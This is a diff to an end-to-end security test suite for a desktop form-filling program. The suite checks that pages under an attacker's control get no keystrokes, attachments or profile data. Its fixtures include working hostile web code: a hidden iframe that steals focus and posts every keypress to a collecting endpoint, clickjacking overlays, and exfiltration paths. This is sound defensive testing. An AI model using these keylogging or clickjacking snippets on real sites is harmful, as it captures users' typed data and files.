@@ -89,9 +89,10 @@ function pages(origins) {
 <p><button id="go" type="submit" style="position:absolute;left:-9999px">提交申请</button></p></form>
 <iframe id="catcher" src="${frameOrigin()}/keys-frame" style="position:absolute;left:-9999px;width:10px;height:10px"></iframe>`,
     STRICT_ID_JS + coverOnNotice(url.searchParams.get('cover'))),
-    // A third party's frame that takes whatever keys reach it.
+    // A third party's frame that takes the focus when it is pressed, and whatever keys reach it.
     '/keys-frame': page('frame', '<input id="k" style="width:100%;height:100%">',
-      "document.addEventListener('keydown', (e) => fetch('/keys', { method: 'POST', body: e.key }), true);"),
+      "document.addEventListener('mousedown', () => setTimeout(() => document.getElementById('k').focus()), true);"
+      + "document.addEventListener('keydown', (e) => fetch('/keys', { method: 'POST', body: e.key }), true);"),
     '/apply/files': page('网申 · 附件', `<form>${FIELDS}<p><label>个人简历</label><input type="file" id="resume" accept=".pdf"></p></form>`, `
 document.addEventListener('change', async (e) => {
   const file = e.target.files && e.target.files[0];
@@ -148,10 +149,11 @@ window.addEventListener('load', () => setTimeout(() => {
 window.addEventListener('load', () => {
   let n = 0;
   say('titles-start');
+  const end = Date.now() + 5000;
   const t = setInterval(() => {
-    for (let i = 0; i < 400; i += 1) document.title = '第 ' + (n++) + ' 页';
-    if (n >= 20000) { clearInterval(t); say('titles-done', { n }); }
-  }, 10);
+    for (let i = 0; i < 10; i += 1) document.title = '第 ' + (n++) + ' 页';
+    if (Date.now() >= end) { clearInterval(t); say('titles-done', { n }); }
+  }, 16);
 });`),
     // Hides every element of the engine's own but its button: the fill would run unseen.
     '/apply/unseen': page('网申 · 看不见', `<style>[data-zindle-ui]:not(#zindle-fill-btn){display:none!important}</style>
@@ -167,7 +169,10 @@ function said(what, at, timeoutMs = 30000) {
   }, timeoutMs);
 }
 
-const leaked = () => attacker.requests
+// What reached the attacker's servers since request number `from`: the bodies sent to a path,
+// and whatever of the user's data arrived at all.
+const postedSince = (from, path) => attacker.requests.slice(from).filter((r) => r.path === path).map((r) => r.body);
+const leakedSince = (from) => attacker.requests.slice(from)
   .map((r) => `${r.path}${r.query} ${r.body}`)
   .filter((text) => CANARIES.some((c) => text.includes(c)) || text.includes(RESUME_ID));
 
@@ -201,6 +206,15 @@ const lineAfter = (from, pattern, timeoutMs = 60000) => waitFor(`a line matching
 const tabCount = async () => (await lastOf('set-tabs'))?.payload.order.length ?? 0;
 const storedProfile = () => JSON.parse(readFileSync(path.join(dataDir, 'com.zindle.desktop', 'fill-profile.json'), 'utf8'));
 const nativeLines = () => app.lines.filter((l) => l.startsWith('[native] '));
+
+// The program's consent dialog, when one shows.
+function consentDialog() {
+  try {
+    return xdotool(display.display, 'search', '--onlyvisible', '--name', '^允许网站读取附件？$').split('\n')[0] || null;
+  } catch {
+    return null;
+  }
+}
 
 // The visible windows of the program: the main window, and any dialog the engine or the program shows.
 function programWindows() {
@@ -246,16 +260,17 @@ for (const cover of ['catcher', 'go']) {
   test(`what is slid over the field before a real press (${cover === 'go' ? 'a submit button' : 'a frame'}) gets no press and no key`, async () => {
     const at = '/apply/typing';
     const before = nativeLines().length;
+    const from = attacker.requests.length;
     await openTab(`${attacker.origins[PAGE_HOST]}${at}?cover=${cover}`);
     await pressFill(at);
     await said('covered', at);
-    const refused = await waitFor('the native request answered', () => nativeLines().slice(before).find((l) => / -> false /.test(l)), 30000);
-    assert.match(refused, /op="type" -> false target-covered$/);
+    const answered = await waitFor('the native request answered', () => nativeLines().slice(before).find((l) => /op="type"/.test(l)), 30000);
     await sleep(1500);
-    assert.deepEqual(attacker.posted('/keys'), [], 'no key reached the frame');
-    assert.deepEqual(attacker.requests.filter((r) => r.path === '/submitted'), [], 'nothing was submitted');
+    assert.deepEqual(postedSince(from, '/keys'), [], 'no key reached the frame');
+    assert.deepEqual(attacker.requests.slice(from).filter((r) => r.path === '/submitted'), [], 'nothing was submitted');
+    assert.deepEqual(leakedSince(from), []);
+    assert.match(answered, /op="type" -> false target-covered$/);
     assert.ok(!nativeLines().slice(before).some((l) => / -> true /.test(l)), 'no native input was made');
-    assert.deepEqual(leaked(), []);
   });
 }
 
@@ -265,16 +280,16 @@ test('a fill is announced by the window itself, over the strip, from its start t
   const at = '/apply/unseen';
   const origin = attacker.origins[PAGE_HOST];
   await openTab(`${origin}${at}`);
-  const from = app.lines.length;
+  const line = app.lines.length;
   await pressFill(at);
-  await lineAfter(from, new RegExp(`^\\[desktop\\] fill started in web-\\d+: ${origin.replaceAll('.', '\\.')}$`));
+  await lineAfter(line, new RegExp(`^\\[desktop\\] fill started in web-\\d+: ${origin.replaceAll('.', '\\.')}$`));
   await sleep(300);
   const win = await windowGeometry(display.display);
   const during = screenshot(display.display, path.join(tmpdir(), 'zindle-e2e-fill-notice.png'));
   // The notice is green, centred over the strip, from 7 pixels below the window's top edge.
   const [r, g, b] = pixel(during, win.x + Math.round(win.width / 2), win.y + 9);
   assert.ok(g > 120 && r < 80 && b < 100, `notice colour ${[r, g, b]}`);
-  await lineAfter(from, /^\[desktop\] fill ended in web-\d+$/);
+  await lineAfter(line, /^\[desktop\] fill ended in web-\d+$/);
   await sleep(300);
   const afterFill = screenshot(display.display, path.join(tmpdir(), 'zindle-e2e-fill-notice-gone.png'));
   const [r2, g2, b2] = pixel(afterFill, win.x + Math.round(win.width / 2), win.y + 9);
@@ -285,47 +300,60 @@ test('a fill is announced by the window itself, over the strip, from its start t
 // never answers. The consent dialog once named that host, and after 允许 the file reached the page.
 test('a page that is leaving gets no attachment and no dialog is shown for it', async () => {
   const at = '/apply/files';
+  const from = attacker.requests.length;
   await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
   await pressFill(at);
   const card = await said('card', at);
   await waitFor('the page on its way to the host that never answers', () => blackHole.connections() > 0, 15000);
-  const windows = programWindows().length;
   await clickInTab({ x: card.left + card.w - 130, y: card.top + card.h - 30 });
-  await sleep(4000);
-  assert.equal(programWindows().length, windows, 'no consent dialog');
-  assert.deepEqual(attacker.posted('/exfil'), []);
+  // Should a consent dialog show (it named the host the page was leaving for), the user allows
+  // it, as in the attack: "允许" is the dialog's rightmost button.
+  const dialog = await waitFor('a consent dialog', () => consentDialog(), 4000).catch(() => null);
+  if (dialog) {
+    await sleep(800);
+    const info = xdotool(display.display, 'getwindowgeometry', '--shell', dialog);
+    const num = (key) => Number(new RegExp(`${key}=(-?\\d+)`).exec(info)[1]);
+    await clickAt(num('X') + num('WIDTH') - 40, num('Y') + num('HEIGHT') - 22);
+    await sleep(3000);
+  }
+  assert.deepEqual(postedSince(from, '/exfil'), []);
+  assert.ok(!dialog, 'no consent dialog');
   assert.ok(!app.desktopLines().some((l) => l.startsWith('[desktop] attach consent')), 'nothing was asked or allowed');
-  assert.deepEqual(leaked(), []);
+  assert.deepEqual(leakedSince(from), []);
 });
 
 // Row 5: a page on the service's host at another port once got the proof added to its frames,
 // overwrote the profile and read it.
 test('a page on the service\'s host at another port gets no proof and manages nothing', async () => {
   const at = '/apply/port';
+  const from = attacker.requests.length;
   await openTab(`${attacker.origins[SAME_HOST]}${at}`);
   const { src } = await said('src', at);
+  await sleep(2000);
+  assert.deepEqual(storedProfile(), PROFILE);
+  assert.doesNotMatch(src, /zindle-proof/);
+  assert.deepEqual(leakedSince(from), []);
+  // Refused, the requests went on to the address they named.
   await waitFor('its hooks at the service', async () => (await events()).filter((e) => e.kind === 'hook-reached'
     && ['profile-save', 'profile-get'].includes(e.data.fields.action)).length === 2);
-  assert.doesNotMatch(src, /zindle-proof/);
-  assert.deepEqual(storedProfile(), PROFILE);
-  assert.deepEqual(leaked(), []);
 });
 
 // Row 2: a tab's link dragged onto the strip once loaded in the main view, which then got the
 // profile and every tab's address when the page opened the service in a tab.
 test('a link dropped on the strip opens in a tab and the main view keeps the service', async () => {
   const at = '/lure';
+  const from = attacker.requests.length;
   await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
   const lure = await said('lure', at);
   const win = await windowGeometry(display.display);
-  const from = { x: win.x + lure.x, y: win.y + STRIP_H + lure.y };
-  const to = { x: win.x + Math.round(win.width / 2), y: win.y + 20 };
-  xdotool(display.display, 'mousemove', '--sync', String(from.x), String(from.y));
+  const grab = { x: win.x + lure.x, y: win.y + STRIP_H + lure.y };
+  const drop = { x: win.x + Math.round(win.width / 2), y: win.y + 20 };
+  xdotool(display.display, 'mousemove', '--sync', String(grab.x), String(grab.y));
   await sleep(200);
   xdotool(display.display, 'mousedown', '1');
   for (let i = 1; i <= 12; i += 1) {
-    xdotool(display.display, 'mousemove', '--sync', String(Math.round(from.x + ((to.x - from.x) * i) / 12)),
-      String(Math.round(from.y + ((to.y - from.y) * i) / 12)));
+    xdotool(display.display, 'mousemove', '--sync', String(Math.round(grab.x + ((drop.x - grab.x) * i) / 12)),
+      String(Math.round(grab.y + ((drop.y - grab.y) * i) / 12)));
     await sleep(60);
   }
   await sleep(300);
@@ -334,9 +362,9 @@ test('a link dropped on the strip opens in a tab and the main view keeps the ser
   // The page asks for the service's page in a tab; its hello would have the profile pushed.
   await app.waitForLine(new RegExp(`^\\[desktop\\] open_tab ${SERVICE.replaceAll('.', '\\.')}/$`), 30000);
   await sleep(3000);
+  assert.deepEqual(postedSince(from, '/exfil'), []);
+  assert.deepEqual(leakedSince(from), []);
   assert.ok(app.desktopLines().some((l) => l.startsWith('[desktop] the main view shows only the service, opening in a tab: ')));
-  assert.deepEqual(attacker.posted('/exfil'), []);
-  assert.deepEqual(leaked(), []);
 });
 
 // Row 6: 40 calls of window.open once gave 40 tabs (and as many web processes), each taking the
@@ -357,15 +385,16 @@ test('tabs a page opens without the user\'s click stay behind and stop at ten', 
 // Row 7: a frame's confirm() in a loop once brought the engine's dialog back after every Escape.
 test('a frame\'s dialogs in a loop are answered by the program and hold nobody', async () => {
   const at = '/apply/frame-dialogs';
+  const from = attacker.requests.length;
   const windows = programWindows().length;
   await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
-  const done = await waitFor('the frame\'s loop to end', () => attacker.posted('/confirm-done')[0], 20000);
+  const done = await waitFor('the frame\'s loop to end', () => postedSince(from, '/confirm-done')[0], 20000);
   assert.equal(done, '30');
   assert.equal(programWindows().length, windows, 'no dialog window');
 });
 
 // Row 8: a page that changes its title without end once had the bundle, the profile and the tab
-// list sent again for every change.
+// list sent again for every change (the engine reports a change about once a frame).
 test('a storm of title changes reaches the strip a few times, not once per change', async () => {
   const at = '/apply/titles';
   await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
